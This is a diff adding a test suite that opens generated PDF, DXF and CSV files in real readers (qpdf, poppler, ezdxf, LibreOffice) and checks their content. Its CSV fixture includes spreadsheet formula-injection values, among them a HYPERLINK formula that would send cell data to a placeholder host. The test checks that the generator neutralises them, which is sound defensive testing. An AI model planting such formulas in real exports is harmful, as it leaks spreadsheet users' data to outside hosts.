@@ -1,0 +1,204 @@
+// PDF, DXF and CSV files as real readers see them: qpdf and poppler for the
+// PDF, the ezdxf library and LibreOffice Draw for the drawing, LibreOffice
+// Calc for the CSV.
+import { describe, it, expect, beforeAll, afterAll } from 'vitest';
+import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { toCSV, toDXF, toPDF } from '../../app/file-generators/index.js';
+import { ezdxfJson, libreOfficeConvert, parseCsv, readText, run, runOk, writeBytes } from './readers.js';
+
+const PDF_LINES = ['f(x) = (a\\b)', 'ภาษาไทย', 'tab\there', '', 'emoji 😀 end', ...Array.from({ length: 50 }, (_, i) => `line ${i}`)];
+
+const PDFS = {
+  'report.pdf': toPDF({ title: 'Report (2024)', lines: PDF_LINES }),
+  'empty.pdf': toPDF({}),
+  'one-page.pdf': toPDF({ lines: Array.from({ length: 52 }, (_, i) => `p${i}`) }),
+  'two-pages.pdf': toPDF({ lines: Array.from({ length: 53 }, (_, i) => `p${i}`) }),
+};
+
+// Lines, circles and texts: the entities ezdxf reads as a document.
+const PLAN = toDXF({
+  entities: [
+    { type: 'line', x1: 0, y1: 0, x2: 100, y2: 50.5, layer: 'walls' },
+    { type: 'LINE', x1: -10, y1: 2, x2: 3, y2: 4 },
+    { type: 'circle', cx: 50, cy: 25, r: 12.5, layer: 'doors' },
+    { type: 'text', x: 10, y: 80, text: 'ห้องนอน 1', layer: 'labels' },
+    { type: 'text', x: 1, y: 2, height: 5, text: 'Kitchen', layer: 'walls' },
+    { type: 'arc', layer: 'unused' },
+  ],
+});
+
+// All four entity types, polylines included.
+const MIXED = toDXF({
+  entities: [
+    { type: 'line', x1: 0, y1: 0, x2: 100, y2: 50, layer: 'walls' },
+    { type: 'circle', cx: 50, cy: 50, r: 20, layer: 'doors' },
+    { type: 'text', x: 10, y: 80, text: 'Hello', layer: 'labels' },
+    { type: 'polyline', points: [[0, 0], [30, 0], [30, 30], [0, 30]], closed: true, layer: 'outline' },
+    { type: 'polyline', points: [[60, 60], [90, 70], [120, 60]], layer: 'outline' },
+  ],
+});
+
+const CSV_ROWS = [
+  ['ชื่อ', 'หมายเหตุ', 'ยอด'],
+  ['กาแฟ, เย็น', 'say "hi"', 45.5],
+  ['two\nlines', '=1+1', -3],
+  ['+SUM(1,2)', '-2+3', '@SUM(1)'],
+  ['=HYPERLINK("http://x.test/?"&A1)', '', 0],
+];
+
+let dir: string;
+let drawDir: string;
+let csvDir: string;
+
+beforeAll(() => {
+  dir = mkdtempSync(join(tmpdir(), 'drawing-readers-'));
+  for (const [name, bytes] of Object.entries(PDFS)) writeBytes(dir, name, bytes);
+  writeBytes(dir, 'plan.dxf', PLAN);
+  writeBytes(dir, 'mixed.dxf', MIXED);
+  writeBytes(dir, 'table.csv', toCSV(CSV_ROWS));
+  // The same formula unguarded, to show that the reader does run formulas.
+  writeFileSync(join(dir, 'raw.csv'), '=1+1,x\r\n');
+  const profile = join(dir, 'profile');
+  drawDir = join(dir, 'svg');
+  csvDir = join(dir, 'csv');
+  libreOfficeConvert({ profile, outDir: drawDir, files: [join(dir, 'mixed.dxf')], to: 'svg' });
+  libreOfficeConvert({
+    profile, outDir: csvDir, files: [join(dir, 'table.csv'), join(dir, 'raw.csv')],
+    infilter: 'CSV:44,34,76,1', to: 'csv:Text - txt - csv (StarCalc):44,34,76,1,,0,false,true,false,false,false',
+  });
+}, 240_000);
+
+afterAll(() => {
+  if (dir) rmSync(dir, { recursive: true, force: true });
+});
+
+describe('PDF in real readers', () => {
+  it('passes qpdf --check', () => {
+    for (const name of Object.keys(PDFS)) {
+      const result = run('qpdf', ['--check', join(dir, name)]);
+      expect({ name, status: result.status, warnings: result.stderr }).toEqual({ name, status: 0, warnings: '' });
+      expect(result.stdout).toContain('No syntax or stream encoding errors found');
+    }
+  });
+
+  it.each([
+    ['empty.pdf', 1],
+    ['one-page.pdf', 1],
+    ['two-pages.pdf', 2],
+    ['report.pdf', 2],
+  ])('%s has %i pages', (name, pages) => {
+    expect(runOk('pdfinfo', [join(dir, name)])).toMatch(new RegExp(`^Pages:\\s+${pages}$`, 'm'));
+  });
+
+  it('gives back its lines through pdftotext, 52 a page', () => {
+    // pdftotext drops empty lines and leading blanks; pages end with a form feed.
+    const pages = runOk('pdftotext', [join(dir, 'report.pdf'), '-']).split('\f').slice(0, -1)
+      .map((page) => page.split('\n').filter((line) => line !== ''));
+    const shown = ['Report (2024)', 'f(x) = (a\\b)', '???????', 'tab?here', 'emoji ?? end', ...PDF_LINES.slice(5)];
+    expect(pages).toEqual([shown.slice(0, 50), shown.slice(50)]);
+    // Title, empty line and 50 lines fill the first page; the last five lines are left.
+    expect(pages[1]).toEqual(['line 45', 'line 46', 'line 47', 'line 48', 'line 49']);
+  });
+});
+
+const READ_PLAN = `
+import ezdxf, json, sys
+doc = ezdxf.readfile(sys.argv[1], encoding="utf-8")
+# ezdxf adds its own "Defpoints" layer when it loads a drawing.
+out = {"version": doc.dxfversion, "layers": [l.dxf.name for l in doc.layers if l.dxf.name != "Defpoints"], "entities": []}
+for e in doc.modelspace():
+    t = e.dxftype()
+    if t == "LINE": v = [list(e.dxf.start), list(e.dxf.end)]
+    elif t == "CIRCLE": v = [list(e.dxf.center), e.dxf.radius]
+    elif t == "TEXT": v = [list(e.dxf.insert), e.dxf.height, e.dxf.text]
+    else: v = None
+    out["entities"].append([t, e.dxf.layer, v])
+print(json.dumps(out, ensure_ascii=False))
+`;
+
+// This ezdxf refuses a LWPOLYLINE without subclass markers, so polylines are
+// read through its tag loader and compiler, which check every group pair
+// and turn each 10/20 pair into a vertex.
+const READ_TAGS = `
+import json, sys
+from ezdxf.lldxf.tagger import ascii_tags_loader, tag_compiler
+with open(sys.argv[1], encoding="utf-8") as f:
+    tags = [[t.code, list(t.value) if isinstance(t.value, tuple) else t.value] for t in tag_compiler(iter(ascii_tags_loader(f)))]
+print(json.dumps(tags, ensure_ascii=False))
+`;
+
+describe('DXF in real readers', () => {
+  it('opens in ezdxf with lines, circles and texts on their layers', () => {
+    expect(ezdxfJson(READ_PLAN, [join(dir, 'plan.dxf')])).toEqual({
+      version: 'AC1009',
+      layers: ['0', 'walls', 'doors', 'labels', 'unused'],
+      entities: [
+        ['LINE', 'walls', [[0, 0, 0], [100, 50.5, 0]]],
+        ['LINE', '0', [[-10, 2, 0], [3, 4, 0]]],
+        ['CIRCLE', 'doors', [[50, 25, 0], 12.5]],
+        ['TEXT', 'labels', [[10, 80, 0], 2.5, 'ห้องนอน 1']],
+        ['TEXT', 'walls', [[1, 2, 0], 5, 'Kitchen']],
+      ],
+    });
+  });
+
+  it('gives ezdxf polylines as well-formed group pairs with their vertices', () => {
+    const tags = ezdxfJson(READ_TAGS, [join(dir, 'mixed.dxf')]) as [number, unknown][];
+    const polylines: unknown[][] = [];
+    tags.forEach(([code, value], i) => {
+      if (code !== 0 || value !== 'LWPOLYLINE') return;
+      const end = tags.findIndex(([c], j) => j > i && c === 0);
+      polylines.push(tags.slice(i + 1, end));
+    });
+    expect(polylines).toEqual([
+      [[8, 'outline'], [90, 4], [70, 1], [10, [0, 0]], [10, [30, 0]], [10, [30, 30]], [10, [0, 30]]],
+      [[8, 'outline'], [90, 3], [70, 0], [10, [60, 60]], [10, [90, 70]], [10, [120, 60]]],
+    ]);
+    expect(tags.at(-1)).toEqual([0, 'EOF']);
+  });
+
+  it('shows every entity, polylines included, in LibreOffice Draw', () => {
+    const svg = readFileSync(join(drawDir, 'mixed.svg'), 'utf8');
+    const shapes = svg.slice(svg.indexOf('class="SlideGroup"'));
+    const lines = [...shapes.matchAll(/<line [^>]*x1="(-?\d+)" y1="(-?\d+)" x2="(-?\d+)" y2="(-?\d+)"/g)];
+    const circles = [...shapes.matchAll(/<(?:circle|ellipse) [^>]*rx="(\d+)" ry="(\d+)"/g)];
+    const paths = [...shapes.matchAll(/<path fill="none" [^>]*d="([^"]+)"/g)].map((m) => m[1]!);
+    expect(lines).toHaveLength(1);
+    // Drawing units become hundredths of a millimetre: the line spans 100 × 50.
+    const [, x1, y1, x2, y2] = lines[0]!.map(Number);
+    expect([Math.abs(x2! - x1!), Math.abs(y2! - y1!)]).toEqual([10000, 5000]);
+    expect(circles.map((m) => [m[1], m[2]])).toEqual([['2000', '2000']]);
+    expect(shapes).toContain('>Hello</tspan>');
+    expect(paths).toHaveLength(2);
+    const closed = paths.find((d) => d.endsWith('Z'))!;
+    const open = paths.find((d) => !d.endsWith('Z'))!;
+    const points = (d: string) => (d.match(/-?\d+,-?\d+/g) ?? []).map((p) => p.split(',').map(Number) as [number, number]);
+    const extent = (pts: [number, number][]) => [
+      Math.max(...pts.map((p) => p[0])) - Math.min(...pts.map((p) => p[0])),
+      Math.max(...pts.map((p) => p[1])) - Math.min(...pts.map((p) => p[1])),
+    ];
+    expect(points(closed)).toHaveLength(4);
+    expect(extent(points(closed))).toEqual([3000, 3000]);
+    expect(points(open)).toHaveLength(3);
+    expect(extent(points(open))).toEqual([6000, 1000]);
+  });
+});
+
+describe('CSV in a real spreadsheet', () => {
+  it('starts with a UTF-8 byte order mark', () => {
+    expect([...readFileSync(join(dir, 'table.csv')).subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
+  });
+
+  it('gives back every cell, with formulas kept as text', () => {
+    expect(parseCsv(readText(join(csvDir, 'raw.csv')))).toEqual([['2', 'x']]);
+    expect(parseCsv(readText(join(csvDir, 'table.csv')))).toEqual([
+      ['ชื่อ', 'หมายเหตุ', 'ยอด'],
+      ['กาแฟ, เย็น', 'say "hi"', '45.5'],
+      ['two\nlines', "'=1+1", '-3'],
+      ["'+SUM(1,2)", "'-2+3", "'@SUM(1)"],
+      ["'=HYPERLINK(\"http://x.test/?\"&A1)", '', '0'],
+    ]);
+  });
+});
